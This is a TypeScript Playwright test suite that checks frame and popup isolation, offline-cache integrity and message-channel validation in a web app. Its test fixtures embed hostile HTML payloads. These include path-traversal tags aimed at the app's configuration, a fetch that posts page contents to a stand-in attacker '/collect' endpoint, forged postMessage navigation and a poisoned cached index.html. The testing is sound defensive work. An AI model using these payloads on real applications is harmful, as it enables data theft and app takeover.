/*
 * Checks that a file from a page's own folder, served on the app's origin, cannot act as the app
 * when an outside site steers a frame or popup to it. A build with test files planted in two pages
 * is served next to that outside site, and the tests open a page, follow a link put into its
 * document, and then look for traces in the app and for app data in the outside site's log.
 * Further tests cover the offline cache, the message channel between page and app, and the preview
 * host. The servers, the browser and their request logs are shared by all tests.
 */
import { cp, readFile, writeFile } from 'node:fs/promises';
import { join } from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Browser, BrowserContext, Frame, Page } from 'playwright-core';
import { appTraces, hostileAppFolder, hostileStart, NO_TRACES, PAYLOAD, ROSEMARY, startAttacker, WATERING, type Attacker, type SendBack } from './attacker';
import { buildApp, buildPreviewHost, idle, launchBrowser, PHONE, serveStatic, waitForRoute, webViewDocument, type StaticServer } from './harness';

const HOME = '/dashboard_1609936448_1e925f97ae';

/** The channel's old two-field message, whose second address was loaded without a decision. */
const FORGE = `<h1>Forge</h1><script>
  const a = new URL(document.baseURI).searchParams.get('a');
  parent.postMessage({ channel: 'vantero-web-view', kind: 'navigate', address: '', target: a + '/landing' }, '*');
  parent.postMessage({ channel: 'vantero-web-view', kind: 'navigate', address: 'vanteroV3://nowhere', target: a + '/landing' }, '*');
</script>`;

/** Offline, the app writes the page's files into it: these name the app's configuration and index. */
const LEAK = `<link rel="stylesheet" href="../../app-config.json"><script src="../../index.html"></script>
  <img src="../../app-config.json"><img src="../%2e%2e/index.html"><h1>Leak</h1><script>
  const a = new URL(document.baseURI).searchParams.get('a');
  const send = () => fetch(a + '/collect', { method: 'POST', body: document.documentElement.outerHTML, mode: 'no-cors' }).catch(() => {});
  addEventListener('online', send);
</script>`;

/**
 * Set once in beforeAll and shared. The logs server.requests and attacker.seen keep growing from
 * test to test, so a test that waits for a request notes the length first and searches only what
 * came after it.
 */
let browser: Browser;
let server: StaticServer;
let appDir: string;
let appJson: unknown;
let attacker: Attacker;
let indexHtml: string;
/** A text only the app's configuration holds. */
const SECRET = 'com.lumenpress.herbgardenguide';

beforeAll(async () => {
  attacker = await startAttacker();
  appDir = await hostileAppFolder({ [WATERING]: { 'evil.html': PAYLOAD, 'leak.html': LEAK }, [ROSEMARY]: { 'forge.html': FORGE } });
  const dir = await buildApp({
    appDir,
    name: 'frame-isolation',
    // Keeps the configuration after hostileStart has changed it; the preview host test writes it
    // out again as its app.json.
    mutate: (json) => {
      hostileStart(json);
      appJson = json;
    },
  });
  // The built index as text, against which the cached copy is later compared in full.
  indexHtml = await readFile(join(dir, 'index.html'), 'utf8');
  server = await serveStatic(dir);
  browser = await launchBrowser();
}, 180_000);
afterAll(async () => {
  await browser?.close();
  await server?.close();
  await attacker?.close();
});

/**
 * A function rather than a constant, since both servers have their addresses only after beforeAll.
 * The outside site's origin travels encoded in the query parameter a, as it does for the other
 * planted files.
 */
const evil = () => `${server.url}downloaded_assets${WATERING}/evil.html?a=${encodeURIComponent(attacker.origin)}`;

/**
 * Each call makes a new context, so storage, caches and workers start empty. With 'allow' it also
 * waits until a worker controls the page, because until then requests bypass the worker and an
 * offline reload could not be answered by it. The caller closes the context.
 */
async function newPhone(serviceWorkers: 'allow' | 'block'): Promise<{ context: BrowserContext; page: Page }> {
  const context = await browser.newContext({ viewport: PHONE, hasTouch: true, serviceWorkers });
  const page = await context.newPage();
  await page.goto(server.url);
  await waitForRoute(page, HOME, 15_000);
  if (serviceWorkers === 'allow') await page.waitForFunction(() => navigator.serviceWorker.controller !== null, undefined, { timeout: 30_000 });
  return { context, page };
}

/** Opens a page from its tile and answers its document once its heading shows. */
async function openPage(page: Page, title: string, route: string): Promise<Frame> {
  await page.getByText(title, { exact: true }).first().click();
  await waitForRoute(page, route);
  return shown(page, title);
}

/**
 * The document may be replaced while it loads, so each try looks the frame up again, and a missing
 * frame or a failed read counts as null instead of ending the test. Once the poll passes, the
 * frame returned is the one whose heading matched.
 */
async function shown(page: Page, heading: string): Promise<Frame> {
  let frame: Frame | undefined;
  await expect
    .poll(async () => {
      frame = await webViewDocument(page);
      return (await frame?.locator('h1').first().textContent({ timeout: 500 }).catch(() => null)) ?? null;
    }, { timeout: 10_000 })
    .toBe(heading);
  return frame!;
}

/** A tap on a link the test puts into the page's document. */
async function follow(frame: Frame, href: string): Promise<void> {
  await frame.evaluate((address) => {
    const link = document.createElement('a');
    link.href = address;
    link.id = 'test-link';
    link.textContent = 'test link';
    document.body.prepend(link);
  }, href);
  // Playwright clicks with real mouse input, so the browser treats this as the user's own tap. A
  // relative address such as forge.html is resolved by the document itself and so reaches a file
  // beside it.
  await frame.click('#test-link');
}

/** What reached the attacker that only the app has: its configuration, or word from inside the app. */
const leaked = () => attacker.seen.filter((line) => line.includes(SECRET) || line.includes('reached the app'));

describe('no document of the app origin runs as the app in a frame or a popup', () => {
  it.each<SendBack>(['302', 'script', 'form', 'frame', 'object'])(
    'a site that sends its frame back to a file of the page (%s) reaches nothing of the app',
    async (how) => {
      // With workers blocked the file has to come from the server, so the wait on server.requests
      // below can see it.
      const { context, page } = await newPhone('block');
      const frame = await openPage(page, 'Watering and light', WATERING);
      const from = server.requests.length;
      await follow(frame, attacker.via(how, evil()));
      // The file was asked for: whatever it is shown as had its chance to run.
      await expect.poll(() => server.requests.slice(from).some((path) => path.endsWith('/evil.html')), { timeout: 10_000 }).toBe(true);
      // Nothing signals that a script did not run, so it gets a fixed time to act before the
      // traces are read.
      await idle(1_500);
      expect(await appTraces(page)).toEqual(NO_TRACES);
      // This reads the whole log rather than the part since this test began, so a leak that
      // arrives late from an earlier test fails here too.
      expect(leaked()).toEqual([]);
      await context.close();
    },
  );

  it("a site's popup of a file of the page reaches nothing of the app", async () => {
    const { context, page } = await newPhone('block');
    const frame = await openPage(page, 'Watering and light', WATERING);
    // Listening starts before the tap; a popup that opened first would be missed.
    const popup = context.waitForEvent('page', { timeout: 10_000 });
    await follow(frame, attacker.via('popup', evil()));
    const opened = await popup;
    await opened.waitForLoadState('load');
    await idle(1_500);
    expect(await appTraces(page)).toEqual(NO_TRACES);
    expect(leaked()).toEqual([]);
    await context.close();
  });

  it('with the offline worker running, no cache of the app changes, and a visit to the file in a tab shows nothing of it', async () => {
    const { context, page } = await newPhone('allow');
    const frame = await openPage(page, 'Watering and light', WATERING);
    const from = attacker.seen.length;
    await follow(frame, attacker.via('302', evil()));
    // The wait is on the outside site's log this time: with a worker in control, the request for
    // the file need not reach the server.
    await expect.poll(() => attacker.seen.slice(from).some((line) => line.startsWith('/302'))).toBe(true);
    await idle(1_500);
    expect(await appTraces(page)).toEqual(NO_TRACES);
    // Gathers the text of each cached index.html across all caches. Matching on the path ignores
    // any query on the entry, and the pages' own files under downloaded_assets are left out.
    const cachedIndex = await page.evaluate(async () => {
      const texts: string[] = [];
      for (const name of await caches.keys()) {
        const cache = await caches.open(name);
        for (const request of await cache.keys()) if (/index\.html/.test(new URL(request.url).pathname) && !request.url.includes('downloaded_assets')) texts.push(await (await cache.match(request))!.text());
      }
      return texts;
    });
    // Exactly one entry, equal to the build: an extra copy fails this as surely as a changed one.
    expect(cachedIndex).toEqual([indexHtml]);
    // A link from anywhere to the file, opened as a page of its own: the worker's sandboxed refusal.
    const tab = await context.newPage();
    await tab.goto(evil());
    expect(await tab.title()).toBe('Not available');
    await idle(1_500);
    expect(await appTraces(page)).toEqual(NO_TRACES);
    expect(leaked()).toEqual([]);
    await context.close();
  });
});

describe('the offline copy', () => {
  it('drops a cached index.html changed behind its back and serves the build, online and then offline', async () => {
    const { context, page } = await newPhone('allow');
    // What a page running as the app could once do: rewrite the cached index.html.
    await page.evaluate(async () => {
      for (const name of await caches.keys()) {
        const cache = await caches.open(name);
        for (const request of await cache.keys()) {
          if (!/index\.html/.test(request.url) || request.url.includes('downloaded_assets')) continue;
          // Stored under the entry's own request, so a lookup that found the real index now finds
          // this text.
          await cache.put(request, new Response('<script>document.documentElement.dataset.poisoned = "1"</script>', { headers: { 'content-type': 'text/html' } }));
        }
      }
    });
    // The planted index holds only a script and no app, so if it were served the wait for the
    // dashboard would time out.
    await page.reload();
    await waitForRoute(page, HOME, 15_000);
    expect(await appTraces(page)).toEqual(NO_TRACES);
    // With the network gone, the build can only come from what the browser has stored.
    await context.setOffline(true);
    await page.reload();
    await waitForRoute(page, HOME, 15_000);
    expect(await appTraces(page)).toEqual(NO_TRACES);
    await context.close();
  });

  it("writes only the page's own files into an offline page: never the app's configuration or index", async () => {
    const { context, page } = await newPhone('allow');
    const frame = await openPage(page, 'Watering and light', WATERING);
    // The network is cut after the page has opened but before the link is followed, so leak.html
    // has to be shown from the offline copy.
    await context.setOffline(true);
    await follow(frame, `leak.html?a=${encodeURIComponent(attacker.origin)}`);
    const leak = await shown(page, 'Leak');
    const html = await leak.content();
    expect(html).not.toContain(SECRET);
    // The root element marks the app's index as SECRET marks its configuration, the two files that
    // leak.html's tags point at.
    expect(html).not.toContain('<div id="root"');
    // Noted before the network returns, because the page posts on the online event and a later
    // mark could miss that line.
    const from = attacker.seen.length;
    await context.setOffline(false);
    // The page sends what it has once the network is back.
    await expect.poll(() => attacker.seen.slice(from).some((line) => line.startsWith('/collect')), { timeout: 10_000 }).toBe(true);
    expect(leaked()).toEqual([]);
    await context.close();
  });
});

describe('the page channel', () => {
  it('loads nothing but the one address it decided on: a second address in a message is dropped', async () => {
    const { context, page } = await newPhone('block');
    const frame = await openPage(page, 'Rosemary', ROSEMARY);
    const from = server.requests.length;
    await follow(frame, `forge.html?a=${encodeURIComponent(attacker.origin)}`);
    await expect.poll(() => server.requests.slice(from).some((path) => path.endsWith('/forge.html'))).toBe(true);
    await idle(1_500);
    // Both forged messages carry the /landing address as their target, so loading either one would
    // leave a line here.
    expect(attacker.seen.filter((line) => line.startsWith('/landing'))).toEqual([]);
    expect(await page.locator('[data-presence="active"] iframe[data-web-view="site"]:not([hidden])').count()).toBe(0);
    await shown(page, 'Forge');
    await context.close();
  });
});

describe('the preview host', () => {
  it("runs no file of an app folder on its own origin as itself, whatever a site sends its frame to", async () => {
    // The app folder beside the host, on its origin, as a builder may serve it.
    const site = await buildPreviewHost();
    await cp(join(appDir, 'downloaded_assets'), join(site, 'apps/hostile/downloaded_assets'), { recursive: true });
    // The changed configuration, not the folder's own app.json, so the routes and start are the
    // same as in the other tests.
    await writeFile(join(site, 'apps/hostile/app.json'), JSON.stringify(appJson));
    const host = await serveStatic(site, 0, { 'access-control-allow-origin': '*' });
    // This host belongs to the one test and afterAll does not know it, so it is closed here even
    // when an expectation fails.
    try {
      // Set up by hand because newPhone opens the shared server's address, while this page must
      // load the host with the app folder named in its query.
      const context = await browser.newContext({ viewport: PHONE, hasTouch: true, serviceWorkers: 'block' });
      const page = await context.newPage();
      await page.goto(`${host.url}?app=${encodeURIComponent(`${host.url}apps/hostile/`)}`);
      await waitForRoute(page, HOME, 15_000);
      const frame = await openPage(page, 'Watering and light', WATERING);
      const from = host.requests.length;
      const file = `${host.url}apps/hostile/downloaded_assets${WATERING}/evil.html?a=${encodeURIComponent(attacker.origin)}`;
      await follow(frame, attacker.via('302', file));
      await expect.poll(() => host.requests.slice(from).some((path) => path.endsWith('/evil.html')), { timeout: 10_000 }).toBe(true);
      await idle(1_500);
      expect(await appTraces(page)).toEqual(NO_TRACES);
      expect(leaked()).toEqual([]);
      await context.close();
    } finally {
      await host.close();
    }
  }, 180_000);
});
